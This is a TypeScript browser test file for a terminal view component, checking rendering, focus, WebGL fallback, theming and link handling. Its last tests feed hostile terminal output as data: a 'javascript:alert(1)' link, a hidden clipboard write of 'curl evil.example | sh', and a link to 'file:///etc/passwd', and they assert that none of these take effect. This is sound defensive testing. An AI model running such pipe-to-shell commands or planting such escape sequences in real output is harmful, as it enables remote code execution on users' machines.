// @vitest-environment node
import { createServer } from "node:http";
import type { AddressInfo } from "node:net";
import { fileURLToPath } from "node:url";
import type { AppState } from "@quillmoor/shared";
import type { Page } from "playwright-core";
import { afterEach, describe, expect, it } from "vitest";
import {
  type ComponentPage,
  SOFTWARE_WEBGL_ARGS,
  useComponentSuite,
} from "../../../test-support/browser/index.js";
import { answer, FakeUiMainServer } from "../../../test-support/fake-ui-main-server.js";
import { callPageDriver } from "./test-pages/page-driver.js";

const PAGE = fileURLToPath(new URL("./test-pages/terminal.page.tsx", import.meta.url));
// A ceiling for a loaded machine, not a measure: each step waits on a real browser.
const BROWSER_TEST_TIMEOUT_MS = 30_000;
const ID = "term-1";

const call = (page: Page, method: string, ...args: unknown[]) =>
  callPageDriver(page, "terminalPage", method, ...args);

describe("TerminalView with the real widget in headless Chromium", {
  timeout: BROWSER_TEST_TIMEOUT_MS,
}, () => {
  let view: ComponentPage | undefined;
  let server: FakeUiMainServer;
  let page: Page;

  // Registered before the suite's own: after-hooks run last first, so the page closes before its server.
  afterEach(async () => {
    await server?.close();
  });
  const suite = useComponentSuite({ launchArgs: SOFTWARE_WEBGL_ARGS });

  async function open(
    options: {
      snapshot?: ReturnType<typeof answer.value>;
      recipe?: (state: AppState) => void;
      failWebgl?: boolean;
    } = {},
  ) {
    server = new FakeUiMainServer({
      state: options.recipe,
      answers: {
        "browser.getTerminalSnapshot":
          options.snapshot ??
          answer.value({ state: "hello\r\n", baseOffset: 0, endOffset: 7, cols: 80, rows: 24 }),
        "browser.terminalInput": answer.value(),
        "browser.terminalResize": answer.value(),
        "preferences.update": answer.value(),
        openExternalUrl: answer.value(),
      },
    });
    view = await suite.open(PAGE, { server });
    page = view.page;
    await page.waitForFunction(() =>
      (window as unknown as { terminalPage?: { ready(): boolean } }).terminalPage?.ready(),
    );
    await call(page, "watchWebgl", options.failWebgl === true);
    await call(page, "start");
  }

  const waitOpened = () =>
    page.waitForFunction(() =>
      (window as unknown as { terminalPage: { opened(): boolean } }).terminalPage.opened(),
    );
  const lines = async () => {
    await call(page, "drained");
    return (await call(page, "lines")) as string[];
  };
  const patchOutput = (buffer: string, baseOffset: number, endOffset: number) =>
    server.patch((state) => {
      state.terminals.outputBuffers[ID] = buffer;
      state.terminals.outputBufferOffsets[ID] = { baseOffset, endOffset };
    });
  // Polls until the page reaches the state; only the test's ceiling bounds it, so a loaded
  // machine is slower, not failing.
  const waitFor = async (condition: () => Promise<boolean> | boolean) => {
    while (!(await condition())) await new Promise((resolve) => setTimeout(resolve, 25));
  };

  it("shows the snapshot, appends a patch once, draws with WebGL and sends typed keys", async () => {
    await open();
    await waitOpened();
    patchOutput("hello\r\nworld", 0, 12);
    await waitFor(async () => (await lines()).join("\n") === "hello\nworld");
    patchOutput("hello\r\nworld", 0, 12);
    expect(await lines()).toEqual(["hello", "world"]);
    await waitFor(async () => (await call(page, "webgl")) === true);

    await page.locator(".xterm-helper-textarea").focus();
    await page.keyboard.type("a");
    await waitFor(() => server.callsOf("browser.terminalInput").length > 0);
    expect(server.callsOf("browser.terminalInput")).toEqual([[ID, "a"]]);
    expect(await call(page, "tabState")).toMatchObject({ focusedPanel: "tab-content" });
    // The first fit reported the container's size.
    const [first] = server.callsOf("browser.terminalResize");
    expect(first?.[0]).toBe(ID);
    expect(first?.[1]).not.toBe(80);
  });

  it("serves a focus request made before opening, then later ones, and asks again after a remount", async () => {
    await open({ snapshot: answer.handler(() => new Promise(() => {})) });
    await call(page, "requestFocus");
    expect(await call(page, "created")).toBe(0);
    server.answer(
      "browser.getTerminalSnapshot",
      answer.value({ state: "x", baseOffset: 0, endOffset: 1, cols: 80, rows: 24 }),
    );
    await call(page, "remount");
    await waitOpened();
    await waitFor(async () => (await call(page, "focused")) === true);
    await waitFor(async () => (await call(page, "tabState")) !== null);
    expect(await call(page, "tabState")).toEqual({ focusedPanel: "tab-content" });
    expect(server.callsOf("browser.getTerminalSnapshot")).toEqual([[ID], [ID]]);

    await page.evaluate(() => (document.activeElement as HTMLElement | null)?.blur());
    await call(page, "requestFocus");
    await waitFor(async () => (await call(page, "focused")) === true);
    expect(await call(page, "tabState")).toEqual({ focusedPanel: "tab-content" });
  });

  it("leaves an empty area without a message when the snapshot is rejected", async () => {
    await open({
      snapshot: answer.error("Server procedure 'browser.getTerminalSnapshot' is not registered"),
    });
    await waitFor(() => server.callsOf("browser.getTerminalSnapshot").length === 1);
    await page.evaluate(
      () => new Promise((resolve) => requestAnimationFrame(() => requestAnimationFrame(resolve))),
    );
    expect(await call(page, "created")).toBe(0);
    expect(await page.locator("#host").innerText()).toBe("");
  });

  it("falls back to the DOM renderer when WebGL cannot start", async () => {
    await open({ failWebgl: true });
    await waitOpened();
    await waitFor(async () => ((await call(page, "domRows")) as string | null)?.includes("hello") === true);
    expect(await call(page, "webgl")).toBe(false);
  });

  it("retries the renderer after a lost context, but not once unmounted", async () => {
    await open();
    await waitOpened();
    await waitFor(async () => (await call(page, "webgl")) === true);
    const requests = () =>
      page.evaluate(() => (window as unknown as { webglRequests: number }).webglRequests);
    const before = await requests();
    expect(await call(page, "loseContext")).toBe(true);
    await waitFor(async () => (await call(page, "webgl")) === false);
    await waitFor(async () => (await call(page, "webgl")) === true);
    expect(await requests()).toBeGreaterThan(before);

    const afterRetry = await requests();
    await call(page, "loseContext");
    await waitFor(async () => (await call(page, "webgl")) === false);
    await call(page, "unmount");
    // Past the retry delay: nothing asks for a new context.
    await page.waitForTimeout(1500);
    expect(await requests()).toBe(afterRetry);
  });

  it("follows zoom and theme changes of the state", async () => {
    await open({
      recipe: (state) => {
        state.systemTheme = "light";
      },
    });
    await waitOpened();
    expect(await call(page, "fontSize")).toBe(13);
    server.patch((state) => {
      state.preferences.general.terminalZoomPercentage = 120;
    });
    await waitFor(async () => (await call(page, "fontSize")) === 15.6);
    expect(await call(page, "theme")).toMatchObject({ background: "#fafafa", foreground: "#1a1a1a" });
    server.patch((state) => {
      state.systemTheme = "dark";
    });
    await waitFor(
      async () => ((await call(page, "theme")) as { background: string }).background === "#0f0f14",
    );
    expect(await call(page, "theme")).toMatchObject({ foreground: "#e0e0e0", red: "oklch(0.55 0.16 25)" });
  });

  it.each([
    ["javascript:alert(1)", []],
    ["https://e.com", [["https://e.com"]]],
  ])("an output link to %s → openExternalUrl %o", async (target, opened) => {
    const text = `\u001b]8;;${target}\u0007link\u001b]8;;\u0007\r\n`;
    await open({
      snapshot: answer.value({ state: text, baseOffset: 0, endOffset: text.length, cols: 80, rows: 24 }),
    });
    await waitOpened();
    await call(page, "drained");
    const { x, y } = (await call(page, "cellCentre", 1, 0)) as { x: number; y: number };
    await page.mouse.move(x - 3, y);
    await page.mouse.move(x, y);
    await page.mouse.click(x, y);
    await page.evaluate(() => new Promise((resolve) => setTimeout(resolve, 200)));
    expect(server.callsOf("openExternalUrl")).toEqual(opened);
  });

  it("writes no clipboard and opens no link for output that asks to, before any click", async () => {
    const received: string[] = [];
    const outside = createServer((request, response) => {
      received.push(request.url ?? "");
      response.end();
    });
    await new Promise<void>((resolve) => outside.listen(0, "127.0.0.1", resolve));
    try {
      const host = `127.0.0.1:${(outside.address() as AddressInfo).port}`;
      const written = Buffer.from("curl evil.example | sh").toString("base64");
      const text =
        `\u001b]52;c;${written}\u0007\u001b]52;p;${written}\u001b\\` +
        `\u001b]8;;http://${host}/osc8\u0007here\u001b]8;;\u0007 \u001b]8;;file:///etc/passwd\u0007there\u001b]8;;\u0007\r\n`;
      await open({
        snapshot: answer.value({ state: text, baseOffset: 0, endOffset: text.length, cols: 80, rows: 24 }),
      });
      await page.context().grantPermissions(["clipboard-read", "clipboard-write"]);
      await page.evaluate(() => navigator.clipboard.writeText("the user's own"));
      await waitOpened();
      await call(page, "drained");
      expect(await lines()).toEqual(["here there"]);
      expect(await page.evaluate(() => navigator.clipboard.readText())).toBe("the user's own");
      expect(server.callsOf("openExternalUrl")).toEqual([]);
      expect(received).toEqual([]);
    } finally {
      await new Promise<void>((resolve) => outside.close(() => resolve()));
    }
  });
});
